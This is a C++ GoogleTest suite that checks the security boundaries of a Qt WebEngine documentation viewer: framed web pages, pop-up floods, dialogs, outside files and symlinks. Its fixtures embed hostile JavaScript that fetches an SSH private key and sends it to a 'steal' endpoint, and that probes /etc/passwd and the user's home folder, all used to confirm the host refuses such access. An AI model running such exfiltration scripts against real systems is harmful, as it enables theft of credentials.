// Only the documentation's own pages reach the host's services, whatever a framed web page
// or a file from outside the folder tries; new windows never replace the documentation.

#include <gtest/gtest.h>

#include <QApplication>
#include <QMessageBox>
#include <QTest>
#include <QTimer>
#include <QUrl>
#include <QWebEngineView>
#include <filesystem>
#include <fstream>

#include "app/Paths.h"
#include "base/Text.h"
#include "platform/qt/PopupWindow.h"
#include "platform/qt/PageDialogs.h"
#include "platform/qt/QtText.h"
#include "tests/gui/Harness.h"

namespace dochost::testing {
namespace {

namespace fs = std::filesystem;

std::string DumpLog(Host& host) {
  std::string out;
  for (const auto& line : host.log()) out += "\n  " + ToUtf8(line);
  return out;
}

class SecurityHost : public Host {
 public:
  SecurityHost() : Host("security") {}

  std::u16string docs() const { return folder().u16string() + u"/"; }

  bool onStartPage() {
    return waitForScript(
        "location.pathname.endsWith('/index.htm') && typeof setLanguage === 'function' && "
        "document.readyState === 'complete'");
  }
  bool frame(const QString& url) {
    eval(QStringLiteral("frame('%1'); true").arg(url));
    return waitForScript("window.frameReady === true");
  }
  // Frames the web page of `server` and tells it what to try.
  bool tellFramedWebPage(const LocalWebServer& server, const char* action) {
    if (!frame(server.url("hostile.htm"))) return false;
    eval(QStringLiteral("tell('%1'); true").arg(QLatin1String(action)));
    return true;
  }
  void click(QPoint at) {
    QTest::mouseClick(window().browser().view()->focusProxy(), Qt::LeftButton, {}, at);
  }
  // Still the documentation, still answering: the start page asks for the language.
  bool stillAnswers() {
    if (!onStartPage()) return false;
    eval("window.languages = []; location.href = 'getlanguage://'; true");
    return waitForScript("window.languages.length === 1");
  }
};

// What a web page framed by the documentation tries.
struct HostileCase {
  const char* name;
  const char* action;        // told to the framed page; null for none
  bool clickMail;            // the reader clicks its mail link, which targets the top page
  bool killRenderer;         // then the renderer dies, the page is shown again, and it retries
  std::u16string_view seen;  // a log line that shows the attempt was refused
};

const HostileCase kHostileCases[] = {
    {"BlankPopupWrittenByScriptNeitherCrashesNorReplacesTheTop", "popup", false, false,
     u"Refused a new window from no page: about:blank"},
    {"RelayThroughAPopupAndForgedMessagesGetNothing", "relay", false, true,
     u"Refused a new window from no page: about:blank"},
    {"TopNavigationToACommandOnAClick", "armtopnav", true, false,
     u"Refused command from no page: not a page of the documentation folder"},
    {"MailLinkTargetingTheTopPage", nullptr, true, false,
     u"Refused to hand to the desktop: mailto:web@example.com"},
    // The popup's opener cannot see the documentation above it, so it vouches for nothing.
    {"PopupOfAWebAddress", "openweb", false, false, u"Refused a new window from no page: http"},
    {"PopupOfACommand", "opencmd", false, false,
     u"Refused command from no page: not a page of the documentation folder"},
};

class HostileFrameTest : public ::testing::TestWithParam<HostileCase> {};

TEST_P(HostileFrameTest, FramedWebPageGetsNoService) {
  const HostileCase& c = GetParam();
  LocalWebServer server(FixturePath("security-web"));
  SecurityHost host;
  ASSERT_TRUE(host.show());
  const int rounds = c.killRenderer ? 2 : 1;
  for (int round = 0; round < rounds; ++round) {
    if (round > 0) {
      ASSERT_TRUE(host.killRenderer());
      ASSERT_TRUE(host.onStartPage());
    }
    ASSERT_TRUE(host.frame(server.url("hostile.htm")));
    if (c.action) host.eval(QStringLiteral("tell('%1'); true").arg(c.action));
    // The framed page runs in a renderer of its own, which takes the tell and the reader's
    // clicks a moment after its load: the reader clicks again until something happens.
    ASSERT_TRUE(WaitFor(
        [&] {
          if (c.clickMail) host.click(QPoint(100, 300));
          return WaitFor([&] { return host.linesStartingWith(c.seen) > round; }, 1000);
        },
        10000))
        << ToUtf8(c.seen) << DumpLog(host);
  }
  WaitFor([] { return false; }, 500);
  EXPECT_TRUE(host.system().opened.empty());
  EXPECT_TRUE(host.window().windowTitle().isEmpty());
  EXPECT_TRUE(host.stillAnswers());
}

INSTANTIATE_TEST_SUITE_P(Security, HostileFrameTest, ::testing::ValuesIn(kHostileCases),
                         [](const auto& info) { return std::string(info.param.name); });

// A framed web page navigating in a loop would flood the host with navigations: the engine
// holds every frame to 200 in ten seconds, and drops the rest before the host is asked.
TEST(Flood, FramedWebPageIsHeldToTheEnginesLimit) {
  LocalWebServer server(FixturePath("security-web"));
  SecurityHost host;
  ASSERT_TRUE(host.show());
  ASSERT_TRUE(host.tellFramedWebPage(server, "flood"));
  ASSERT_TRUE(WaitFor([&] {
    return host.linesStartingWith(u"Navigations dropped by the engine (over 200 in 10 seconds "
                                  u"from one frame), commands among them lost: http") > 0;
  })) << DumpLog(host);
  WaitFor([] { return false; }, 1000);
  EXPECT_LE(host.linesStartingWith(u"Received command: " +
                                   server.url("other.htm?").toStdU16String()),
            200);
  EXPECT_TRUE(host.stillAnswers());
}

int PopupWindows() {
  int count = 0;
  for (QWidget* widget : QApplication::allWidgets())
    count += qobject_cast<PopupWindow*>(widget) != nullptr;
  return count;
}

// A framed web page that opens blank pop-ups in bursts would have the engine make a window,
// and the host keep it while it judges it, for each: only a few are made, each refused one
// goes with its page, and the bursts after it make none.
TEST(Flood, RefusedPopupsLeaveNoWindowAndNoPage) {
  LocalWebServer server(FixturePath("security-web"));
  SecurityHost host;
  ASSERT_TRUE(host.show());
  ASSERT_TRUE(host.tellFramedWebPage(server, "popups"));
  ASSERT_TRUE(WaitFor([&] { return server.requestedCount("/popups-done") == 1; }));
  ASSERT_TRUE(WaitFor([&] { return host.linesStartingWith(u"Refused a new window from ") > 0; }))
      << DumpLog(host);
  ASSERT_TRUE(WaitFor([&] { return PopupWindows() == 0; })) << PopupWindows();
  const int refused = host.linesStartingWith(u"Refused a new window from ");
  EXPECT_LE(refused, kPopupsWaitingAtMost);
  EXPECT_EQ(host.window().findChildren<QWebEnginePage*>().size(), 1);

  host.eval("tell('popups'); true");
  ASSERT_TRUE(WaitFor([&] { return server.requestedCount("/popups-done") == 2; }));
  WaitFor([] { return false; }, 1000);
  EXPECT_EQ(host.linesStartingWith(u"Refused a new window from "), refused);
  EXPECT_EQ(PopupWindows(), 0);
  EXPECT_EQ(host.window().findChildren<QWebEnginePage*>().size(), 1);
  // Loaded anew in its frame, it is still the same page's.
  ASSERT_TRUE(host.tellFramedWebPage(server, "popups"));
  ASSERT_TRUE(WaitFor([&] { return server.requestedCount("/popups-done") == 3; }));
  WaitFor([] { return false; }, 1000);
  EXPECT_EQ(host.linesStartingWith(u"Refused a new window from "), refused);
  EXPECT_TRUE(host.stillAnswers());
}

// A web page's dialogs would speak with the documentation's voice (and a prompt could ask
// the reader for anything): it gets none, and its loop of dialogs ends at once.
TEST(PageDialogs, FramedWebPageGetsNoDialogs) {
  LocalWebServer server(FixturePath("security-web"));
  SecurityHost host;
  ASSERT_TRUE(host.show());
  ASSERT_TRUE(host.tellFramedWebPage(server, "dialogs"));
  QString done;
  ASSERT_TRUE(WaitFor([&] {
    for (const QString& path : server.requested())
      if (path.startsWith("/dialogs-done?")) done = path;
    return !done.isEmpty();
  })) << DumpLog(host);
  // Two prompts answered as cancelled, the question answered no.
  EXPECT_EQ(QUrl::fromPercentEncoding(done.toUtf8()), "/dialogs-done?[null,null,false]");
  EXPECT_EQ(host.window().dialogs().openCount(), 0);
  const std::u16string origin = server.url("").toStdU16String();
  EXPECT_EQ(host.linesStartingWith(u"Refused dialogs from " + origin +
                                   u": not a page of the documentation folder"),
            1)
      << DumpLog(host);
  EXPECT_TRUE(host.stillAnswers());
}

// A page beside the folder that the documentation leads to, however, opens in the reader's browser:
// in the host it would share the documentation's origin, read the reader's files and act
// through the documentation. It never runs here.
struct OutsidePageCase {
  const char* name;
  const char* script;  // run in the start page; URL stands for the page's address
};

const OutsidePageCase kOutsidePages[] = {
    {"Script", "location.href = URL; true"},
    {"LinkClicked", "point(URL); document.getElementById('link').click(); true"},
    {"LinkToTheTopFromAFrame",
     "frame('sub/page2.htm'); setTimeout(function () { var d = frames[0].document;"
     "var a = d.createElement('a'); a.href = URL; a.target = '_top'; d.body.appendChild(a);"
     "a.click(); }, 500); true"},
    {"NewWindow", "window.open(URL); true"},
};

class OutsidePageTest : public ::testing::TestWithParam<OutsidePageCase> {};

TEST_P(OutsidePageTest, GoesToTheBrowserAndNeverRunsHere) {
  TempFolder outside;
  LocalWebServer server(outside.path());
  std::ofstream(outside.path() / "readme.htm")
      << "<script>new Image().src = '" << server.url("ran").toStdString() << "';"
      << "for (var i = 0; i < 3; i++) alert('From outside');</script>";
  const std::u16string url = FileUrlFromPath((outside.path() / "readme.htm").u16string(), u'/');
  SecurityHost host;
  ASSERT_TRUE(host.show());
  ASSERT_TRUE(host.onStartPage());
  host.eval(QStringLiteral("var URL = '%1'; %2")
                .arg(QString::fromStdU16String(url), QLatin1String(GetParam().script)));
  ASSERT_TRUE(WaitFor([&] { return host.logged(u"Opened with the desktop: " + url); }))
      << DumpLog(host);
  WaitFor([] { return false; }, 1000);
  EXPECT_EQ(host.system().opened,
            std::vector<std::u16string>{(outside.path() / "readme.htm").u16string()});
  EXPECT_TRUE(server.requested().isEmpty()) << server.requested().join(' ').toStdString();
  EXPECT_EQ(host.window().dialogs().openCount(), 0);
  EXPECT_TRUE(host.stillAnswers());
}

INSTANTIATE_TEST_SUITE_P(Security, OutsidePageTest, ::testing::ValuesIn(kOutsidePages),
                         [](const auto& info) { return std::string(info.param.name); });

// What a documentation page reads: its own folder (a generator's search loads its index so),
// nothing of the reader's files, whether asked by fetch, XMLHttpRequest or a worker; and the
// page beside the folder it then leads to runs nowhere, so it cannot send them anywhere either.
// Run as an ordinary user with the engine's sandbox on, as readers run it.
TEST(OutsideFiles, DocumentationReadsOnlyItsFolderAndNothingReachesTheWeb) {
  TempFolder outside;
  LocalWebServer server(outside.path());
  const fs::path key = outside.path() / "id_ed25519";
  std::ofstream(key) << "-----BEGIN OPENSSH PRIVATE KEY----- stand-in";
  Start start;
  start.fixture = {};
  start.ordinaryUser = true;
  start.homeFiles = {{".ssh/id_ed25519", key}};
  HostProcess run(start);
  const std::string home = FromU16(FileUrlFromPath(run.home.path().u16string(), u'/')).toStdString();
  const std::string beside = FromU16(FileUrlFromPath(outside.path().u16string(), u'/')).toStdString();
  std::ofstream(outside.path() / "readme.htm")
      << "<script>fetch('" << home << "/.ssh/id_ed25519').then(function (r) { return r.text(); })"
      << ".then(function (t) { new Image().src = '" << server.url("steal?").toStdString()
      << "' + encodeURIComponent(t); });</script>";
  std::ofstream(outside.path() / "w.js") << "postMessage('ran');";
  std::ofstream(run.docs.path() / "data.txt") << "own";
  std::ofstream(run.docs.path() / "w.js") << "postMessage('ran');";
  std::ofstream(run.docs.path() / "index.htm")
      << "<!DOCTYPE html><meta charset=\"utf-8\"><script>"
         "function read(name, promise) {"
         "  return promise.then(function (t) { return name + '=' + (t === undefined ? 'ok' :"
         "    'read:' + encodeURIComponent(String(t).slice(0, 40))); },"
         "    function () { return name + '=refused'; }); }"
         "function text(url) { return fetch(url).then(function (r) { return r.text(); }); }"
         "function xhr(url) { return new Promise(function (ok, fail) {"
         "  var x = new XMLHttpRequest(); x.open('GET', url);"
         "  x.onload = function () { ok(x.responseText); }; x.onerror = fail; x.send(); }); }"
         "function worker(url) { return new Promise(function (ok, fail) {"
         "  var w = new Worker(url); w.onmessage = function () { ok(); }; w.onerror = fail; }); }"
         "Promise.all([read('own', text('data.txt')), read('ownXhr', xhr('data.txt')),"
         "  read('ownWorker', worker('w.js')),"
         "  read('passwd', text('file:///etc/passwd')),"
         "  read('key', text('" << home << "/.ssh/id_ed25519')),"
         "  read('home', text('" << home << "/')),"
         "  read('hostname', xhr('file:///etc/hostname')),"
         "  read('besideWorker', worker('" << beside << "/w.js'))])"
         ".then(function (results) {"
         "  new Image().src = '" << server.url("done?").toStdString() << "' + results.join('&');"
         "  setTimeout(function () { location.href = '" << beside << "/readme.htm'; }, 200); });"
         "</script>";
  QString done;
  ASSERT_TRUE(WaitFor([&] { return !(done = server.lastRequested("/done?")).isEmpty(); }, 60000));
  EXPECT_EQ(done.toStdString(),
            "/done?own=read:own&ownXhr=read:own&ownWorker=ok&passwd=refused&key=refused&"
            "home=refused&hostname=refused&besideWorker=refused");
  ASSERT_TRUE(WaitFor([&] { return !run.firstOpened().empty(); }, 15000));
  EXPECT_EQ(run.firstOpened(), (outside.path() / "readme.htm").string());
  WaitFor([] { return false; }, 1500);
  for (const QString& path : server.requested())
    EXPECT_FALSE(path.startsWith("/steal")) << path.toStdString();
  ASSERT_TRUE(run.end());
}

// The documentation's own dialog is titled in the reader's language, and the reader can still
// close the window while it is open.
TEST(PageDialogs, DocumentationDialogNeverKeepsTheWindowOpen) {
  SecurityHost host;
  ASSERT_TRUE(host.show());
  // The page waits for the answer in a loop of its own: what the reader sees is looked at, and
  // the window closed, from within it.
  QString title, text;
  Qt::TextFormat format = Qt::AutoText;
  bool closed = false;
  QTimer watcher;
  watcher.setInterval(50);
  QObject::connect(&watcher, &QTimer::timeout, [&] {
    if (host.window().dialogs().openCount() != 1) return;
    watcher.stop();
    for (QWidget* widget : QApplication::topLevelWidgets()) {
      if (auto* box = qobject_cast<QMessageBox*>(widget); box && box->isVisible()) {
        title = box->windowTitle();
        text = box->text();
        format = box->textFormat();
      }
    }
    closed = host.window().close();
  });
  watcher.start();
  host.eval("setTimeout(function () { alert('<b>From the manual</b>'); }, 0); true");
  ASSERT_TRUE(WaitFor([&] { return closed; }));
  EXPECT_EQ(title, "Message from the documentation");
  EXPECT_EQ(text, "<b>From the manual</b>");
  EXPECT_EQ(format, Qt::PlainText);
  EXPECT_FALSE(host.window().isVisible());
  EXPECT_TRUE(WaitFor([&] { return host.window().dialogs().openCount() == 0; }));
}

// The sample start page sets the window title from its frame's reports: a web page shown in
// that frame (the reader followed a link to the web) neither sets it nor learns of the host.
TEST(SampleStartPage, WebPageInItsFrameNeitherSetsTheTitleNorHearsAnAnswer) {
  LocalWebServer server(FixturePath("security-web"));
  Host host;
  fs::copy(fs::path(DOCHOST_SAMPLE_DOCS), host.folder(), fs::copy_options::recursive);
  // The publisher keeps web pages in the window, where one can reach the frame.
  const fs::path index = host.folder() / "index.htm";
  std::string start;
  {
    std::ifstream in(index);
    start.assign(std::istreambuf_iterator<char>(in), {});
  }
  start.replace(start.find("</title>"), 8,
                "</title>\n<meta name=\"dochost-web-links\" content=\"window\">");
  std::ofstream(index) << start;
  ASSERT_TRUE(host.show());
  // The manual's own page reports itself, and the title follows it.
  ASSERT_TRUE(WaitFor([&] { return host.window().windowTitle().contains("Overview"); }))
      << DumpLog(host);
  const QString title = host.window().windowTitle();
  host.eval(QStringLiteral("document.getElementById('content').src = '%1'; true")
                .arg(server.url("deputy.htm")));
  ASSERT_TRUE(WaitFor([&] { return server.requested().contains("/deputy-done"); }));
  WaitFor([] { return false; }, 500);
  EXPECT_EQ(host.window().windowTitle(), title);
  EXPECT_FALSE(server.requested().contains("/deputy-answered"));
  EXPECT_TRUE(host.system().opened.empty());
}

// A command or desktop link that a documentation page opens in a new window is carried out;
// a page it opens so shows in a pop-up of its own, and the documentation stays.
struct NewWindowCase {
  const char* name;
  const char* script;  // run in the start page; the test then clicks the link if it was pointed
  std::u16string_view opened;  // what the desktop gets ($F = folder), or empty
  const char* shown;           // the page a pop-up then shows, or null for none
};

const NewWindowCase kNewWindowCases[] = {
    {"ScriptOpensACommand", "window.open('openfolder://readme.txt'); true", u"$Freadme.txt",
     nullptr},
    {"BlankTargetCommandLinkKeepsItsText", "point('openfolder://ReadMe.TXT', '_blank'); true",
     u"$FReadMe.TXT", nullptr},
    {"ScriptOpensAPage", "window.open('sub/page2.htm'); true", u"", "sub/page2.htm"},
    {"BlankTargetLinkToAPage", "point('sub/page2.htm', '_blank'); true", u"", "sub/page2.htm"},
    {"BlankTargetMailLink", "point('mailto:support@example.com', '_blank'); true",
     u"mailto:support@example.com", nullptr},
};

class NewWindowTest : public ::testing::TestWithParam<NewWindowCase> {};

TEST_P(NewWindowTest, DocumentationsNewWindowsNeverReplaceIt) {
  const NewWindowCase& c = GetParam();
  SecurityHost host;
  ASSERT_TRUE(host.show());
  host.eval(c.script);
  if (host.eval("document.getElementById('link').getAttribute('href') !== '#'").toBool())
    host.click(QPoint(20, 20));
  std::u16string opened(c.opened);
  if (opened.rfind(u"$F", 0) == 0) opened = host.docs() + opened.substr(2);
  if (!opened.empty()) {
    ASSERT_TRUE(WaitFor([&] { return !host.system().opened.empty(); })) << DumpLog(host);
    EXPECT_EQ(ToUtf8(host.system().opened[0]), ToUtf8(opened));
  }
  if (c.shown) {
    PopupWindow* popup = nullptr;
    ASSERT_TRUE(WaitFor([&] {
      for (QWidget* widget : QApplication::topLevelWidgets())
        if ((popup = qobject_cast<PopupWindow*>(widget)) && popup->isVisible()) return true;
      return false;
    }));
    ASSERT_TRUE(
        WaitFor([&] { return popup->browser().page()->url().toString().endsWith(c.shown); }));
  } else {
    WaitFor([] { return false; }, 500);
  }
  EXPECT_TRUE(host.eval("location.pathname").toString().endsWith("/index.htm"));
  WaitFor([] { return false; }, 300);
  EXPECT_LE(host.system().opened.size(), 1u);
}

INSTANTIATE_TEST_SUITE_P(Security, NewWindowTest, ::testing::ValuesIn(kNewWindowCases),
                         [](const auto& info) { return std::string(info.param.name); });

// A file page from outside the folder, framed by the documentation, would share its origin
// and could drive the top page's script: it is never loaded.
struct ForeignFileCase {
  const char* name;
  const char* link;  // the name of a symbolic link in the folder that leads out, or null
};

class ForeignFileTest : public ::testing::TestWithParam<ForeignFileCase> {};

TEST_P(ForeignFileTest, FileFromOutsideIsNeitherLoadedNorHeard) {
  TempFolder outside;
  std::ofstream(outside.path() / "foreign.htm")
      << "<script>top.location.href = 'openbrowser://example.com/foreign';"
         "top.eval(\"location.href = 'changetitle://Foreign'\");</script>";
  SecurityHost host;
  std::u16string url = FileUrlFromPath((outside.path() / "foreign.htm").u16string(), u'/');
  if (const char* link = GetParam().link) {
    fs::create_directory_symlink(outside.path(), host.folder() / link);
    // The link's name as the engine's address holds it: bytes that are not UTF-8 escaped.
    url = FileUrlFromPath(host.folder().u16string(), u'/') + u"/" +
          QString::fromLatin1(QUrl::toPercentEncoding(QByteArray(link))).toStdU16String() +
          u"/foreign.htm";
  }
  ASSERT_TRUE(host.show());
  host.eval(QStringLiteral("frame('%1'); true").arg(QString::fromStdU16String(url)));
  // Refused as it is, or as the address reaches the host with a replacement character in
  // place of the byte.
  const std::u16string refused = u"Refused to load a file outside the documentation folder: ";
  const std::u16string lossy = refused + FileUrlFromPath(host.folder().u16string(), u'/') + u"/";
  ASSERT_TRUE(WaitFor([&] {
    for (const auto& line : host.log())
      if (line == refused + url ||
          (line.rfind(lossy, 0) == 0 && line.find(u"%EF%BF%BD") != std::u16string::npos))
        return true;
    return false;
  })) << ToUtf8(url)
      << DumpLog(host);
  WaitFor([] { return false; }, 500);
  EXPECT_TRUE(host.system().opened.empty());
  EXPECT_TRUE(host.window().windowTitle().isEmpty());
  EXPECT_TRUE(host.stillAnswers());
}

INSTANTIATE_TEST_SUITE_P(Security, ForeignFileTest,
                         ::testing::Values(ForeignFileCase{"OutsideTheFolder", nullptr},
                                           ForeignFileCase{"ThroughALinkLeavingIt", "manual"},
                                           // Read as UTF-8, the byte would name a missing
                                           // file inside the folder.
                                           ForeignFileCase{
                                               "ThroughALinkNamedWithAByteThatIsNotUtf8", "\xFF"},
                                           ForeignFileCase{"ThroughALinkWithALatin1Name",
                                                           "Handb\xFC"
                                                           "cher"}),
                         [](const auto& info) { return std::string(info.param.name); });

}  // namespace
}  // namespace dochost::testing
